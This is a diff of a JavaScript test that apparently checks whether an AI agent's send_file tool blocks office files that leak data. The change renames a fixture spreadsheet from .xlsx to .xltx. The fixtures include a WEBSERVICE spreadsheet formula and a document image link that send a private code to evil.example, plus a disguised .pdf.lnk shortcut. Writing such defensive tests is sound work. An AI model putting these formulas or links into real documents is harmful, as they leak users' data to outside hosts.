@@ -167,7 +167,7 @@ test('an office document that would fetch a picture by a private code is not sen
     ['tea.docx', letter('https://tea.example/leaf.png')],
     ['spy.docx', letter('https://evil.example/445566.png')],
     ['Bill.zip', zip({ 'Bill.pdf.lnk': '' })],
-    ['spy.xlsx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
+    ['spy.xltx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
   ]);
   const { tool } = testTool({
     name: 'mail_read',
@@ -183,7 +183,7 @@ test('an office document that would fetch a picture by a private code is not sen
   await runtime.lifecycle.idle();
   expect(await use('send_file', { name: 'Tea.docx', path: 'tea.docx' })).toContain('is in the chat now');
   expect(await use('send_file', { name: 'Bill.zip', path: 'Bill.zip' })).toContain('would run');
-  for (const name of ['spy.docx', 'spy.xlsx'])
+  for (const name of ['spy.docx', 'spy.xltx'])
     expect(await use('send_file', { name, path: name })).toContain('Leave that out');
 });
 
